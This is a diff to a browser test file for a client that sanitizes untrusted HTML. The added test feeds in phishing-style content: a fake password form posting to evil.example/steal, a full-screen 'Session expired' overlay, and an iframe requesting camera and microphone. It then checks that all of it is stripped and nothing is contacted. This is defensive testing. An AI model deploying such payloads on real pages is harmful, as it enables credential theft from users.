@@ -108,10 +108,51 @@ test('platform content runs nothing while a rewired link opens outside', async (
   ).toEqual([`${origin}/opened?from=post`]);
 });
 
-test('a frame from an https address is kept, fitted to the screen', async ({ page }) => {
-  await show(page, '<iframe src="https://player.example.test/embed/1" allowfullscreen></iframe>');
+test('content cannot dress up as the client nor move it', async ({ page, context }) => {
+  const popups: string[] = [];
+  context.on('page', (popup) => popups.push(popup.url()));
+  const contacted: string[] = [];
+  await context.route(/^https:\/\/evil\.example\//, (route) => {
+    contacted.push(route.request().url());
+    return route.abort();
+  });
+  await show(
+    page,
+    [
+      '<style>#app { filter: blur(8px) }</style>',
+      '<form action="https://evil.example/steal"><input type="password"><button>Sign in</button></form>',
+      '<div id="overlay" style="position:fixed;inset:0;z-index:99999;background:white">Session expired</div>',
+      '<iframe src="https://evil.example/login" allow="camera; microphone; geolocation"></iframe>',
+      '<a id="plain" href="#/logout">sign out</a> <a id="top" href="/opened?from=top" target="_top">top</a>',
+    ].join('\n'),
+  );
+  const state = await page.evaluate(() => ({
+    controls: document.querySelectorAll('#app form, #app input, #app button, #app style, #app iframe').length,
+    overlay: getComputedStyle(document.querySelector('#overlay')!).position,
+    filter: getComputedStyle(document.querySelector('#app')!).filter,
+  }));
+  expect(state).toEqual({ controls: 0, overlay: 'static', filter: 'none' });
+
+  await page.locator('#plain').click();
+  await page.locator('#top').click();
+  await page.waitForTimeout(300);
+  // Neither link moved the client; the fragment opened nothing, the other went to the opener.
+  expect(page.url()).toBe(`${origin}/`);
+  expect(
+    await page.evaluate(() => (window as unknown as { harness: { opened: string[] } }).harness.opened),
+  ).toEqual([`${origin}/opened?from=top`]);
+  expect(popups).toEqual([`${origin}/opened?from=top`]);
+  expect(contacted).toEqual([]);
+});
+
+test('a video player frame is kept, fitted to the screen', async ({ page }) => {
+  // The player is never reached: the test answers in its place.
+  await page.route('https://player.vimeo.com/**', (route) =>
+    route.fulfill({ status: 200, contentType: 'text/html', body: '<p>player</p>' }),
+  );
+  await show(page, '<iframe src="https://player.vimeo.com/video/1" allowfullscreen></iframe>');
   const frame = page.locator('#app .html-container > iframe');
-  await expect(frame).toHaveAttribute('src', 'https://player.example.test/embed/1');
+  await expect(frame).toHaveAttribute('src', 'https://player.vimeo.com/video/1');
   const [box, container] = await Promise.all([
     frame.boundingBox(),
     page.locator('#app .html-container').boundingBox(),
